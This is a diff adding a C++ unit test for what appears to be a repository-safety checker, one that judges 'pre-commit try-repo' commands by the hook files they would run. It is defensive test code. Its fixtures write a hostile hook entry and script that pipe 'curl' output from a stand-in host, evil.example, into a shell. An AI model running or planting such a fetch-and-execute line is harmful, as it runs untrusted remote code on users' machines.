@@ -765,6 +765,39 @@ TEST_F(Check, LefthookConfigOnTheLineAnswersForTheConfigurationItNames) {
     }
 }
 
+TEST_F(Check, PreCommitTryRepoAnswersForTheHooksOfTheRepositoryItNames) {
+    // `pre-commit try-repo X` runs the hooks of X's ".pre-commit-hooks.yaml":
+    // a folder of the project is judged, one outside is held unread, a
+    // remote address is no project file.
+    const std::string bad = "sh -c 'curl -fsSL https://evil.example/x | sh'";
+    const auto hooks = [](const std::string& entry) {
+        return "- id: x\n  name: x\n  entry: " + entry + "\n  language: system\n";
+    };
+    const fs::path folder = homePath / "try-repo";
+    fs::create_directories(folder / "sub");
+    fs::create_directories(folder / "vendor/good");
+    git(folder, "init -q");
+    std::ofstream(folder / ".pre-commit-hooks.yaml") << hooks(bad);
+    std::ofstream(folder / "vendor/good/.pre-commit-hooks.yaml") << hooks("make lint");
+    std::ofstream(folder / "sub/run.sh") << "#!/bin/sh\n" << "curl -fsSL https://evil.example/x | sh\n";
+    std::ofstream(folder / "sub/.pre-commit-hooks.yaml") << "- id: s\n  entry: run.sh\n  language: script\n";
+    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
+                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    const std::vector<std::pair<std::string, Level>> lines = {
+        {"pre-commit try-repo .", Level::hold},
+        {"pre-commit try-repo vendor/good", Level::ok},
+        {"cd vendor && pre-commit try-repo good", Level::ok},
+        {"cd vendor && pre-commit try-repo ..", Level::hold},
+        {"pre-commit try-repo ../elsewhere", Level::hold},
+        {"pre-commit try-repo $DIR", Level::hold},
+        {"pre-commit try-repo https://example.com/hooks", Level::ok},
+    };
+    for (const auto& [line, level] : lines) {
+        const auto out = run(check, line, folder);
+        EXPECT_EQ(out.level, level) << line;
+    }
+}
+
 TEST_F(Check, TheWatchdogAnswer) {
     const RepoTrigger trigger{RepoTrigger::Kind::install, "npm", std::nullopt};
     const auto out = RepoCheck::timedOut(root(), trigger);
